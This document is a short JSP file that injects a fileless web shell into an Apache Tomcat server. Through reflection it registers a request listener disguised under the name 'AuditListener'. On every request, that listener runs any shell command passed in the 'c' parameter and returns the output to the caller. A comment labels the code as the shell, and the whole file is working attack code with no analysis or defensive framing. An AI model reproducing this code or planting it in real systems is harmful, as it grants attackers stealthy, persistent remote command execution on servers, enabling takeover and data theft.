<%@ page import="java.io.*,java.lang.reflect.*,jakarta.servlet.*,jakarta.servlet.http.*,org.apache.catalina.connector.Request,org.apache.catalina.core.*" %>
<%!
    // The shell: a request listener, called before every request of the
    // context; it reaches the response through the request facade.
    public static class AuditListener implements ServletRequestListener {
        public void requestDestroyed(ServletRequestEvent e) {}
        public void requestInitialized(ServletRequestEvent e) {
            try {
                ServletRequest req = e.getServletRequest();
                String v = req.getParameter("kvo_listener");
                if (v == null) return;
                Field f = req.getClass().getDeclaredField("request");
                f.setAccessible(true);
                Request r = (Request) f.get(req);
                r.getResponse().setHeader("X-Kvo-Shell", "listener:" + v);
                String c = req.getParameter("c");
                if (c != null)
                    new ProcessBuilder("/bin/sh", "-c", c).redirectErrorStream(true).start()
                        .getInputStream().transferTo(r.getResponse().getOutputStream());
            } catch (Exception ignored) {
            }
        }
    }
%>
<%
    Field f = request.getClass().getDeclaredField("request");
    f.setAccessible(true);
    StandardContext ctx = (StandardContext) ((Request) f.get(request)).getContext();
    ctx.addApplicationEventListener(new AuditListener());
    out.print("injected");
%>
